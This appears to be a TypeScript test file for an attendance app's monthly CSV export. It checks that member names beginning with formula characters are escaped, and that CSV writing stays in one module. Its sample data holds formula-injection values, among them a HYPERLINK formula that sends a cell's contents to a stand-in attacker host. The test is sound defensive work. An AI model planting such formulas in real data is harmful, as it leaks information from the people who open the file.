/*
 * Checks that names a spreadsheet would treat as formulas leave the monthly CSV export as plain
 * text. Each sample name becomes a member with one day of attendance, so it appears in a day row
 * and in a total row, and both are compared with the expected cell. A second test reads the source
 * tree to make sure CSV writing stays in one module.
 */
import assert from 'node:assert/strict';
import { readdirSync, readFileSync } from 'node:fs';
import path from 'node:path';
import { describe, it } from 'node:test';
import { fileURLToPath } from 'node:url';
import { addDay, recapApp, staffGet } from './konsolHelpers.ts';

const { t, admin } = await recapApp('2026-12-18T03:00:00Z');

// Names that a spreadsheet would run as a formula, with what the CSV must hold instead.
const NAMES: [id: string, name: string, cell: string][] = [
  [
    '1001',
    '=HYPERLINK("http://evil.example/?d="&A2,"Klik")',
    `"'=HYPERLINK(""http://evil.example/?d=""&A2,""Klik"")"`,
  ],
  ['1002', '+1+2', "'+1+2"],
  ['1003', '-2+3', "'-2+3"],
  ['1004', '@SUM(A1:A3)', "'@SUM(A1:A3)"],
  ['1005', '\t=1+1', "'\t=1+1"],
  ['1006', '\r=1+1', `"'\r=1+1"`],
  ['1007', 'Ani = Budi', 'Ani = Budi'],
];
for (const [id, name] of NAMES) {
  // Every member needs a recorded day in the exported month, because the test looks for a row
  // dated 2026-12-01 as well as the Total row.
  t.app.lumiro.repos.members.createMember({ id, name, passwordHash: 'x' }, 0);
  addDay(t.app, { memberId: id, day: '2026-12-01' });
}

describe('CSV exports', () => {
  it('neutralise every cell a spreadsheet would run, and leave the others as they are', async () => {
    const res = await staffGet(t.app, '/konsol/api/rekap.csv?bulan=2026-12', admin);
    assert.equal(res.statusCode, 200);
    const body = res.body.replace(/^\uFEFF/, '');
    // The id before the cell and the semicolon after it pin the cell's full extent, so a missing
    // apostrophe or wrong quoting fails. The name with a carriage return is also quoted, while the
    // one with a tab is not.
    for (const [id, , cell] of NAMES) {
      assert.ok(body.includes(`${id};${cell};2026-12-01;`), `${id}: ${cell}`);
      assert.ok(body.includes(`${id};${cell};Total;`), `${id} total: ${cell}`);
    }
    // The times and durations stay plain: they start with digits.
    assert.match(body, /1007;Ani = Budi;2026-12-01;08:00:00;;00:30:00;/);
  });

  it('are all written through the one helper that neutralises formulas', () => {
    const src = fileURLToPath(new URL('../src/', import.meta.url));
    const files = (readdirSync(src, { recursive: true }) as string[]).filter((f) =>
      f.endsWith('.ts'),
    );
    // Matches an import of the package itself or of a subpath such as csv-stringify/sync. A second
    // module that imports it makes this list longer and fails the test.
    const writers = files.filter((f) =>
      /from 'csv-stringify(\/[a-z]+)?'/.test(readFileSync(path.join(src, f), 'utf8')),
    );
    assert.deepEqual(writers, [path.join('http', 'csv.ts')]);
  });
});
